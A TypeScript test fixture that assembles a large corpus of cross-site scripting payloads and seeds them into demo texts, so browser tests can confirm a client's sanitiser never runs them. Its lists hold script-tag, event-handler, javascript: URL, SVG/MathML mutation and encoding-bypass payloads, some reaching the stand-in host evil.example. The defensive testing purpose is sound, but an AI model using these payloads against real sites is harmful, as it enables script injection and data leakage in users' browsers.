// Markup a hostile seed puts into every demo text, to prove the client never runs any of
// it. Each payload, if it ever ran, sets the canary `window.__pwned`, opens a dialog or
// asks another origin (evil.example), which the browser tests watch for.

/** The origin the payloads try to reach; no request may ever go there. */
export const EVIL_ORIGIN = 'https://evil.example';

/**
 * Statements for the handlers of the generated payloads; the written ones spell out their own.
 * Order matters because run() picks by position: moving or adding an entry changes generated
 * payloads. The address is typed out here and in WRITTEN, so a change to EVIL_ORIGIN alone does
 * not reach them.
 */
const RUN = [
  'alert(1)',
  'window.__pwned=1',
  'confirm(1)',
  'top.__pwned=1',
  'prompt(1)',
  'self["__pw"+"ned"]=1',
  "fetch('https://evil.example/x')",
  'document.title = window.__pwned = 1',
];
/**
 * Wraps round the list, so callers may count past its end: with eight entries run(7) is the last
 * and run(8) is alert(1) again. The index must be a whole number from zero up; a negative one such
 * as -1 would give undefined, which the ! hides from the type checker.
 */
const run = (i: number) => RUN[i % RUN.length]!;

// Written out: script tags, event handlers, URLs, SVG and MathML, frames, mutation
// shapes and broken markup.
const WRITTEN = [
  '<img src=x onerror=alert(1)>',
  '<script>window.__pwned=1</script>',
  '<script src="https://evil.example/x.js"></script>',
  '<ScRiPt>alert(1)</sCrIpT>',
  '<script>/*</script><script>*/window.__pwned=1</script>',
  '"><script>alert(1)</script>',
  "'><script>window.__pwned=1</script>",
  '</title><script>alert(1)</script>',
  '</textarea><script>alert(1)</script>',
  '</style><script>window.__pwned=1</script>',
  '<svg onload=alert(1)>',
  '<svg><script>window.__pwned=1</script></svg>',
  '<svg><script href="data:text/javascript,alert(1)"/></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a xlink:href="javascript:alert(1)"><text x=20 y=20>点</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x xmlns=%22http://www.w3.org/2000/svg%22><image href=1 onerror=alert(1) /></svg>#x"/></svg>',
  '<svg><foreignObject><img src=x onerror=window.__pwned=1></foreignObject></svg>',
  '<svg><set attributeName=onmouseover to=alert(1)>',
  '<svg><animate attributeName=href values=javascript:alert(1) /><a><text x=20 y=20>点</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math href="javascript:alert(1)">点</math>',
  '<math><maction actiontype=statusline xlink:href=javascript:alert(1)>点</maction></math>',
  '<math><mi xlink:href="data:x,<script>alert(1)</script>">点</mi></math>',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<svg><style><img src=x onerror=window.__pwned=1></style></svg>',
  '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=parent.alert(1)&gt;"></iframe>',
  '<iframe src="javascript:parent.__pwned=1"></iframe>',
  '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
  '<iframe src="https://evil.example/"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<object data="data:text/html,<script>alert(1)</script>"></object>',
  '<embed src="data:text/html,<script>alert(1)</script>">',
  '<embed src="javascript:alert(1)">',
  '<a href="javascript:alert(1)">点我</a>',
  '<a href="JaVaScRiPt:window.__pwned=1">点我</a>',
  '<a href="&#106;avascript:alert(1)">点我</a>',
  '<a href="java&#x09;script:alert(1)">点我</a>',
  '<a href=" javascript:alert(1)">点我</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>',
  '<a href="vbscript:msgbox(1)">点我</a>',
  '<a href="https://evil.example/" ping="https://evil.example/ping">点我</a>',
  '<img src="https://evil.example/pixel.png">',
  '<img srcset="https://evil.example/a.png 1x">',
  '<picture><source srcset="https://evil.example/b.png"><img src=x></picture>',
  '<video poster="https://evil.example/p.png"></video>',
  '<audio src=x onerror=alert(1)></audio>',
  '<video><source onerror=alert(1)></video>',
  '<body onload=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<select autofocus onfocus=window.__pwned=1></select>',
  '<textarea autofocus onfocus=alert(1)></textarea>',
  '<keygen autofocus onfocus=alert(1)>',
  '<marquee onstart=alert(1)>跑马灯</marquee>',
  '<div onmouseover=alert(1)>悬停</div>',
  '<p style="animation-name:lm-spin" onanimationstart=alert(1)>动画</p>',
  '<div style="background:url(https://evil.example/bg.png)">背景</div>',
  '<style>@import "https://evil.example/x.css";</style>',
  '<style>*{background:url(https://evil.example/s.png)}</style>',
  '<link rel=stylesheet href="https://evil.example/l.css">',
  '<link rel=import href="https://evil.example/i.html">',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<form action="https://evil.example/"><button>提交</button></form>',
  '<button formaction="javascript:alert(1)">按钮</button>',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<img src="x` `<script>alert(1)</script>"` `>',
  '<img """><script>alert(1)</script>">',
  '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;">',
  '<img src=x onerror=\\u0061lert(1)>',
  '<img/src/onerror=alert(1)>',
  '<img src=x onerror\n=alert(1)>',
  '<<script>alert(1)//<</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<![CDATA[><img src=x onerror=alert(1)>]]>',
  '<?xml version="1.0"?><img src=x onerror=alert(1)>',
  '<div id="</div><img src=x onerror=alert(1)>"></div>',
  '<template><img src=x onerror=alert(1)></template>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<plaintext><img src=x onerror=alert(1)>',
  '<table><td background="javascript:alert(1)">格</td></table>',
  '<table><img src=x onerror=alert(1)></table>',
  '<x contenteditable onblur=alert(1)>编辑</x>',
  '<portal src="https://evil.example/"></portal>',
  '<applet code="javascript:alert(1)"></applet>',
  '<frameset onload=alert(1)>',
  'javascript:alert(1)',
  "javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/\"/+/onmouseover=1/+/[*/[]/+alert(1)//'>",
  'data:text/html,<script>alert(1)</script>',
  'data:image/svg+xml,<svg onload=alert(1)>',
  '{{constructor.constructor("alert(1)")()}}',
  '${alert(1)}',
  '\u2028\u2029<img src=x onerror=alert(1)>',
  '\u0000<script>alert(1)</script>',
  '&lt;img src=x onerror=alert(1)&gt;',
  '<img src=x onerror=alert(1)',
  '<a href="javascript:alert(1)"',
  '<svg><script>alert(1)',
];

/**
 * Crossed with HANDLERS this gives 5 × 5 = 25 payloads. The statement number is the tag's index
 * times five plus the handler's, so counting carries on from tag to tag: img takes statements 0 to
 * 4, video takes 5, 6, 7, then 0 and 1. By handler index alone, the last three statements would
 * never be used.
 */
const TAGS = ['img', 'video', 'audio', 'input', 'object'];
/**
 * Statements recur, but the pairs keep the payloads distinct: object with onpointerdown is number
 * 24, and 24 % 8 = 0 gives it the same statement as img with onerror. Keep both lists free of
 * repeats and above HOSTILE_CORPUS, which is built while the module loads; reading a const before
 * its declaration has run throws.
 */
const HANDLERS = ['onerror', 'onload', 'onfocus', 'onmouseenter', 'onpointerdown'];

/** Every payload, the written ones and one per tag and handler pair. */
export const HOSTILE_CORPUS: readonly string[] = [
  ...WRITTEN,
  ...TAGS.flatMap((tag, i) =>
    HANDLERS.map((h, j) => `<${tag} src=x ${h}="${run(i * HANDLERS.length + j)}" autofocus tabindex=1>`),
  ),
];

/** Hands out the payloads in turn, so that the seeded texts together carry all of them. */
export function hostileTexts(): (text: string) => string {
  // The position lives in the closure, so each hostileTexts() call starts again at the first
  // payload. One returned function has to serve the whole series of texts; a new one per text
  // would give them all the same payload.
  let next = 0;
  // The payload goes after the text, which stays recognisable by its first characters. The first
  // call uses entry 0, and once every payload has been handed out the remainder returns to 0.
  // Fewer calls than payloads leave the end of the corpus out.
  return (text) => `${text}${HOSTILE_CORPUS[next++ % HOSTILE_CORPUS.length]}`;
}

/** Rich text carrying every payload as markup, around an ordinary paragraph. */
export function hostileRichText(markup: string): string {
  // The caller's markup comes first, unchanged, then one paragraph per payload in corpus order.
  // Nothing is escaped, so the result holds each payload letter for letter, which is what the seed
  // test searches for. No counter is involved: every call adds the same tail.
  return `${markup}${HOSTILE_CORPUS.map((p) => `<p>${p}</p>`).join('')}`;
}
